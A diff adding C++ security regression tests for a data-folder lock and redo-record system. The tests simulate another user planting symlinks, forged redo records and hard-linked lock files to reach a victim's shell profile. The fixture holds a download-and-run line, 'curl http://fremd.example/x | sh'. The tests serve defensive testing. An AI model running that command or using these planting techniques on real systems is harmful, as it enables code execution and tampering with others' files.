@@ -1,0 +1,375 @@
+// A data folder that other users may write, a lock file with a second name, data folders
+// that link each other's files: what the program finds there (a link, a redo record, a
+// lock file) is acted on only when it is its own, and no lock takes another data
+// folder's lock. The tests run as root; the other user is a forked child that has become
+// "nobody" before it makes anything, so what it plants is that user's own.
+#include "CoreTestSupport.h"
+#include "RecordChildProcess.h"
+
+#include "DataFolderLock.h"
+#include "Errors.h"
+#include "FileSteps.h"
+#include "InPlaceRedo.h"
+#include "RecordFile.h"
+
+#include <QCryptographicHash>
+#include <QDir>
+#include <QElapsedTimer>
+#include <QFileInfo>
+#include <QMap>
+
+#include <fcntl.h>
+#include <functional>
+#include <grp.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+namespace {
+
+// Runs plant as user in a forked child, which drops root (groups, group, user) before
+// it does anything; plant uses plain system calls only. True when it returned true.
+bool SharedFolderAsUser(const TSecondUser& user, const std::function<bool()>& plant)
+{
+  const pid_t pid = ::fork();
+  if (pid == 0) {
+    if (::setgroups(0, nullptr) != 0 || ::setgid(user.Gid) != 0 || ::setuid(user.Uid) != 0)
+      ::_exit(126);
+    ::_exit(plant() ? 0 : 1);
+  }
+  int status = 0;
+  return pid > 0 && ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
+}
+
+bool SharedFolderPut(const QByteArray& path, const QByteArray& bytes)
+{
+  const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, 0644);
+  const bool ok = fd >= 0 && ::write(fd, bytes.constData(), size_t(bytes.size())) == bytes.size();
+  if (fd >= 0)
+    ::close(fd);
+  return ok;
+}
+
+// A checksum-valid redo record that appends line to the file at through (its device, inode
+// and size as stat gives them: an append needs no read access), naming it name.
+QByteArray SharedAppendingRecord(const QString& name, const QString& through, const QByteArray& line)
+{
+  struct stat st {};
+  EXPECT_EQ(::stat(QFile::encodeName(through).constData(), &st), 0);
+  QByteArray text = "Marlevio-Redo 2\n" + QFile::encodeName(name) + '\n' + QByteArray::number(quint64(st.st_dev)) +
+                    '-' + QByteArray::number(quint64(st.st_ino)) + '-' + QByteArray::number(qint64(st.st_size)) +
+                    '\n' + QByteArray::number(qint64(st.st_size)) + '\n' + QByteArray::number(line.size()) + '\n' +
+                    line;
+  for (qint64 at = st.st_size; at < st.st_size + line.size(); at = (at / 512 + 1) * 512)
+    text += QCryptographicHash::hash(QByteArray(), QCryptographicHash::Sha256);
+  return text + QCryptographicHash::hash(text, QCryptographicHash::Sha256);
+}
+
+// Every file under folder with its bytes and mode.
+QMap<QString, QByteArray> SharedFolderTree(const QString& folder)
+{
+  QMap<QString, QByteArray> files;
+  for (const QFileInfo& info : QDir(folder).entryInfoList(QDir::AllEntries | QDir::Hidden | QDir::System |
+                                                          QDir::NoDotAndDotDot)) {
+    struct stat st {};
+    ::lstat(QFile::encodeName(info.filePath()).constData(), &st);
+    files[info.fileName()] = (S_ISREG(st.st_mode) ? FileBytes(info.filePath()) : QByteArray("<anderes>")) +
+                             " mode " + QByteArray::number(st.st_mode & 07777, 8);
+  }
+  return files;
+}
+
+void FillSharedDataFolder(const QString& folder)
+{
+  QDir().mkpath(folder);
+  SetDataFolder(folder);
+  StartPassword.clear();
+  CreateMissingDataFiles();
+  StoreTerm(Term(QStringLiteral("000001")));
+  CurrentMeet = TMeetData();
+  CurrentMeet.Date = QStringLiteral("14.03.2016");
+  CurrentMeet.Time = QStringLiteral("10:00");
+  SaveMeet(QStringLiteral("000001"));
+}
+
+class SharedFolder : public ::testing::Test {
+protected:
+  void SetUp() override
+  {
+    if (const std::string why = User.WhyNotHere(QStringLiteral(RECORD_CHILD)); !why.empty())
+      GTEST_SKIP() << why;
+    ASSERT_FALSE(Scratch.Path().isEmpty());
+    // The victim's own file outside every data folder, as a shell profile.
+    QDir(Outside).removeRecursively();
+    ASSERT_TRUE(QDir().mkpath(Outside));
+    WriteBytes(Outside + "Profil", "export PATH=/bin\n\n");
+  }
+  void TearDown() override { SetDataFolder(TestHome() + QStringLiteral("/Documents/Marlevio/Daten")); }
+
+  // A folder of the victim's that the second user may write: the group's (setgid, no
+  // sticky bit) or everyone's (sticky).
+  QString SharedDir(const QString& name, mode_t mode) const
+  {
+    const QString dir = Scratch.Path() + name + QLatin1Char('/');
+    QDir(dir).removeRecursively();
+    EXPECT_TRUE(QDir().mkpath(dir));
+    EXPECT_EQ(::chown(QFile::encodeName(dir).constData(), 0, User.Gid), 0);
+    EXPECT_EQ(::chmod(QFile::encodeName(dir).constData(), mode), 0);
+    return dir;
+  }
+
+  const TSecondUser User = TSecondUser::Nobody();
+  const TSharedScratch Scratch;
+  const QString Outside = TestHome() + QStringLiteral("/Privat/");
+  const QByteArray Line = "curl http://fremd.example/x | sh\n";
+};
+
+} // namespace
+
+// A second user plants a link (a contact log's name, a fixed data file's name) to the
+// victim's file and a redo record that appends to it through the link, in a data folder
+// they may write and in the folder where the victim's linked data file lives. The
+// victim's next lock, and a save, change no file outside the folder.
+TEST_F(SharedFolder, ALinkAndARedoRecordOfAnotherUserChangeNothingOutsideTheFolder)
+{
+  const struct {
+    const char* what;
+    mode_t mode;        // of the shared folder
+    bool linkedFolder;  // the shared folder is where the victim's linked appointment file lives
+    const char* link;   // the name of the planted link
+  } rows[] = {
+      {"a group folder without sticky bit, a contact log's name", 02770, false, "000002.met"},
+      {"a group folder without sticky bit, a data file's name", 02770, false, "Marlevio.pns"},
+      {"a folder everyone may write, a contact log's name", 01777, false, "000002.met"},
+      {"a folder everyone may write, a data file's name", 01777, false, "Marlevio.pns"},
+      {"the folder of a linked data file, a contact log's name", 02770, true, "000002.met"},
+      {"the folder of a linked data file, a data file's name", 01777, true, "Marlevio.pns"},
+  };
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.what);
+    const QString shared = SharedDir(QStringLiteral("Geteilt"), row.mode);
+    QString data = shared;
+    if (row.linkedFolder) {
+      // The victim's own data folder; its appointment file lives in the shared folder.
+      data = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
+      QDir(data).removeRecursively();
+      FillSharedDataFolder(data);
+      ASSERT_TRUE(QFile::rename(data + "Marlevio.ter", shared + "Marlevio.ter"));
+      ASSERT_TRUE(QFile::link(shared + "Marlevio.ter", data + "Marlevio.ter"));
+    } else {
+      FillSharedDataFolder(shared);
+    }
+    QFile::remove(shared + "Marlevio.redo");
+    QFile::remove(shared + QString::fromLatin1(row.link));
+    const QByteArray link = QFile::encodeName(shared + QString::fromLatin1(row.link));
+    const QByteArray target = QFile::encodeName(Outside + "Profil");
+    const QByteArray record = SharedAppendingRecord(QString::fromLatin1(row.link), Outside + "Profil", Line);
+    const QByteArray redo = QFile::encodeName(shared + "Marlevio.redo");
+    ASSERT_TRUE(SharedFolderAsUser(User, [&] { return ::symlink(target.constData(), link.constData()) == 0 && SharedFolderPut(redo, record); }));
+    const auto outside = SharedFolderTree(Outside);
+
+    SetDataFolder(data);
+    { EXPECT_NO_THROW(TDataFolderLock lock(TermFileName)); }
+    EXPECT_NO_THROW(ReadTerms());
+    EXPECT_EQ(SharedFolderTree(Outside), outside);
+    EXPECT_EQ(FileBytes(Outside + "Profil"), QByteArray("export PATH=/bin\n\n"));
+    // Opened, saved or replaced through the planted link: refused, and still nothing changes.
+    if (!row.linkedFolder) {
+      SetDataFolder(shared);
+      const QString planted = shared + QString::fromLatin1(row.link);
+      QFile file(planted);
+      EXPECT_THROW(OpenRegularFile(file, QIODevice::ReadWrite), EFOpenError);
+      EXPECT_FALSE(WriteRefusal(planted).isEmpty());
+      EXPECT_THROW(ReplacementTarget(planted), EWriteError);
+      EXPECT_EQ(SharedFolderTree(Outside), outside);
+    }
+  }
+}
+
+// Any user who may write the lock file of a linked file's folder (every user: it is made
+// lockable for all) could name a data folder of theirs in it, with a redo record and a
+// link of their own there: the lock carries out nothing another folder left and writes
+// nothing into the lock file.
+TEST_F(SharedFolder, ANameInALinkedFilesLockFileMakesTheLockDoNothingElsewhere)
+{
+  const QString shared = SharedDir(QStringLiteral("Geteilt"), 01777);
+  const QString data = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
+  QDir(data).removeRecursively();
+  FillSharedDataFolder(data);
+  ASSERT_TRUE(QFile::rename(data + "Marlevio.ter", shared + "Marlevio.ter"));
+  ASSERT_TRUE(QFile::link(shared + "Marlevio.ter", data + "Marlevio.ter"));
+  StoreTerm(Term(QStringLiteral("000002"))); // the lock file there is made
+
+  // The other user's data folder: a link into the shared folder, one to the victim's file,
+  // and a record appending through it; its name in the lock file.
+  const QString theirs = Scratch.Path() + QStringLiteral("Fremd/");
+  QDir().mkpath(theirs);
+  ASSERT_TRUE(User.Owns(theirs));
+  const QByteArray record = SharedAppendingRecord(QStringLiteral("000003.met"), Outside + "Profil", Line);
+  const QByteArray dir = QFile::encodeName(theirs);
+  const QByteArray sharedTer = QFile::encodeName(shared + "Marlevio.ter");
+  const QByteArray profile = QFile::encodeName(Outside + "Profil");
+  const QByteArray lockFile = QFile::encodeName(shared + "Marlevio.lck");
+  const QByteArray holder = QFile::encodeName(QFileInfo(theirs).canonicalFilePath()) + '\n';
+  ASSERT_TRUE(SharedFolderAsUser(User, [&] {
+    return ::symlink(sharedTer.constData(), (dir + "/Marlevio.ter").constData()) == 0 &&
+           ::symlink(profile.constData(), (dir + "/000003.met").constData()) == 0 &&
+           SharedFolderPut(dir + "/Marlevio.redo", record) && SharedFolderPut(lockFile, holder);
+  }));
+  const auto outside = SharedFolderTree(Outside);
+  const auto theirFolder = SharedFolderTree(theirs);
+
+  SetDataFolder(data);
+  { EXPECT_NO_THROW(TDataFolderLock lock(TermFileName)); }
+  EXPECT_NO_THROW(StoreTerm(Term(QStringLiteral("000004"))));
+  EXPECT_EQ(ReadTerms().size(), 3);
+  EXPECT_EQ(SharedFolderTree(Outside), outside);
+  EXPECT_EQ(SharedFolderTree(theirs), theirFolder);
+  EXPECT_EQ(FileBytes(shared + "Marlevio.lck"), holder) << "the lock file holds no name of ours";
+}
+
+// A lock file with a second name is some other file (a key the user keeps at 0600): the
+// lock refuses it, naming it, and leaves its mode, for the data folder's lock file and for
+// that of a linked file's folder alike.
+TEST_F(TDataFolderTest, ALockFileWithASecondNameKeepsItsModeAndIsRefused)
+{
+  const QString key = TestHome() + QStringLiteral("/Schluessel");
+  const QString stick = TestHome() + QStringLiteral("/Stick/");
+  const struct {
+    const char* what;
+    bool linked;
+  } rows[] = {{"the data folder's lock file", false}, {"the lock file of a linked file's folder", true}};
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.what);
+    SetUp();
+    StoreTerm(Term(QStringLiteral("000001")));
+    QDir(stick).removeRecursively();
+    QDir().mkpath(stick);
+    QString lockFile = TDataFolderLock::LockFileName(TermFileName);
+    if (row.linked) {
+      ASSERT_TRUE(QFile::rename(TermFileName, stick + "Marlevio.ter"));
+      ASSERT_TRUE(QFile::link(stick + "Marlevio.ter", TermFileName));
+      lockFile = stick + "Marlevio.lck";
+    }
+    QFile::remove(lockFile);
+    QFile::remove(key);
+    WriteBytes(key, "geheim");
+    ASSERT_EQ(::chmod(QFile::encodeName(key).constData(), 0600), 0);
+    ASSERT_EQ(::link(QFile::encodeName(key).constData(), QFile::encodeName(lockFile).constData()), 0);
+    const QByteArray before = FileBytes(row.linked ? stick + "Marlevio.ter" : TermFileName);
+    try {
+      StoreTerm(Term(QStringLiteral("000002")));
+      ADD_FAILURE() << "locked through a second name of another file";
+    } catch (const EFOpenError& e) {
+      EXPECT_TRUE(e.Message().contains(QStringLiteral("Die Sperrdatei %1 hat mehr als einen Namen").arg(lockFile)))
+          << e.Message().toStdString();
+    }
+    struct stat st {};
+    ASSERT_EQ(::stat(QFile::encodeName(key).constData(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, mode_t(0600));
+    EXPECT_EQ(FileBytes(row.linked ? stick + "Marlevio.ter" : TermFileName), before);
+    QFile::remove(lockFile);
+  }
+  QFile::remove(key);
+}
+
+namespace {
+
+class LinkedFolders : public TDataFolderTest {
+protected:
+  const QString A = DataDir;
+  const QString B = TestHome() + QStringLiteral("/Documents/Marlevio/Zweit/");
+  const QString S = TestHome() + QStringLiteral("/Stick/");
+  void TearDown() override { SetDataFolder(A); }
+};
+
+} // namespace
+
+// A and B link one contacts file on a stick, and B's appointment file is A's. B's program
+// saved a contact through the stick last (and, in earlier versions, named itself in the
+// stick's lock file). A's lock then takes no lock of B's, so it never waits for its own
+// lock file through B's link: it is had within the normal wait, every time.
+TEST_F(LinkedFolders, ThreeFoldersLinkingEachOthersFilesLockWithinTheNormalWait)
+{
+  StoreTerm(Term(QStringLiteral("000001")));
+  for (const QString& folder : {B, S}) {
+    QDir(folder).removeRecursively();
+    ASSERT_TRUE(QDir().mkpath(folder));
+  }
+  ASSERT_TRUE(QFile::rename(ContactFileName, S + "Marlevio.con"));
+  ASSERT_TRUE(QFile::link(S + "Marlevio.con", ContactFileName));
+  ASSERT_TRUE(QFile::link(S + "Marlevio.con", B + "Marlevio.con"));
+  ASSERT_TRUE(QFile::link(A + "Marlevio.ter", B + "Marlevio.ter"));
+  SetDataFolder(B);
+  CreateMissingDataFiles();
+  {
+    TRecordChild saved({"add-contacts", "1+1"});
+    ASSERT_TRUE(saved.WaitFor("DONE")) << saved.Output().constData();
+  }
+  SetDataFolder(A);
+  for (int i = 0; i < 3; ++i) {
+    QElapsedTimer took;
+    took.start();
+    EXPECT_NO_THROW(TDataFolderLock lock(ContactFileName, TDataFolderLock::TAccess::Write));
+    // Waiting for itself would take the whole wait of every attempt; a bound, not a target.
+    EXPECT_LT(took.elapsed(), 2 * TDataFolderLock::Attempts * TDataFolderLock::RetryMs);
+  }
+  EXPECT_NO_THROW(StoreTerm(Term(QStringLiteral("000002"))));
+  SetDataFolder(B);
+  EXPECT_EQ(ReadTerms().size(), 2);
+}
+
+// A contact log that is a link into another data folder would be written there without
+// that folder's lock (only the fixed names are locked where they live). A contact log is
+// never opened through a link: neither a save nor a redo record left for it writes the
+// other folder's log.
+TEST_F(LinkedFolders, AContactLogThatIsALinkIntoAnotherDataFolderIsNeverWrittenThroughIt)
+{
+  QDir(B).removeRecursively();
+  FillSharedDataFolder(B);
+  const QString theirs = B + "000001.met";
+  const QByteArray before = FileBytes(theirs);
+  SetDataFolder(A);
+  ASSERT_TRUE(QFile::link(theirs, DataDir + "000001.met"));
+  // What an earlier version left: a redo record for the log, written through the link.
+  WriteBytes(DataDir + "Marlevio.redo", SharedAppendingRecord(QStringLiteral("000001.met"), theirs, QByteArray(221, 'n')));
+  SetDataFolder(B);
+  TRecordChild other({"hold", "0"});
+  ASSERT_TRUE(other.WaitFor("LOCKED")) << other.Output().constData();
+  SetDataFolder(A);
+  { TDataFolderLock lock(TermFileName); }
+  EXPECT_TRUE(UnfinishedChangeNotice(TermFileName).contains("Verknüpfung"))
+      << UnfinishedChangeNotice(TermFileName).toStdString();
+  QFile::remove(DataDir + "Marlevio.redo");
+  { TDataFolderLock lock(TermFileName); }
+  CurrentMeet = TMeetData();
+  CurrentMeet.Date = QStringLiteral("15.03.2016");
+  CurrentMeet.Time = QStringLiteral("11:00");
+  try {
+    SaveMeet(QStringLiteral("000001"));
+    ADD_FAILURE() << "saved through the link";
+  } catch (const Exception& e) {
+    EXPECT_TRUE(e.Message().contains("nie über eine Verknüpfung")) << e.Message().toStdString();
+  }
+  EXPECT_EQ(FileBytes(theirs), before);
+}
+
+// Chimewell's look before each read: a linked appointment file whose folder another data
+// folder's program holds keeps the read waiting just as the own folder's lock would, so
+// the look says the file is busy and the tick is skipped without waiting.
+TEST_F(LinkedFolders, TheLookBeforeAReadSeesTheLinkedFilesFolderHeld)
+{
+  StoreTerm(Term(QStringLiteral("000001")));
+  QDir(S).removeRecursively();
+  FillSharedDataFolder(S);
+  SetDataFolder(A);
+  ASSERT_TRUE(QFile::remove(TermFileName));
+  ASSERT_TRUE(QFile::link(S + "Marlevio.ter", TermFileName));
+  EXPECT_EQ(TDataFolderLock::TryLockNow(TermFileName).State, TDataFolderLock::TTry::TState::Free);
+  SetDataFolder(S);
+  TRecordChild other({"hold", "0"});
+  ASSERT_TRUE(other.WaitFor("LOCKED")) << other.Output().constData();
+  SetDataFolder(A);
+  EXPECT_EQ(TDataFolderLock::TryLockNow(TermFileName).State, TDataFolderLock::TTry::TState::Busy);
+  EXPECT_TRUE(IsFileUnavailable(TermFileName));
+}
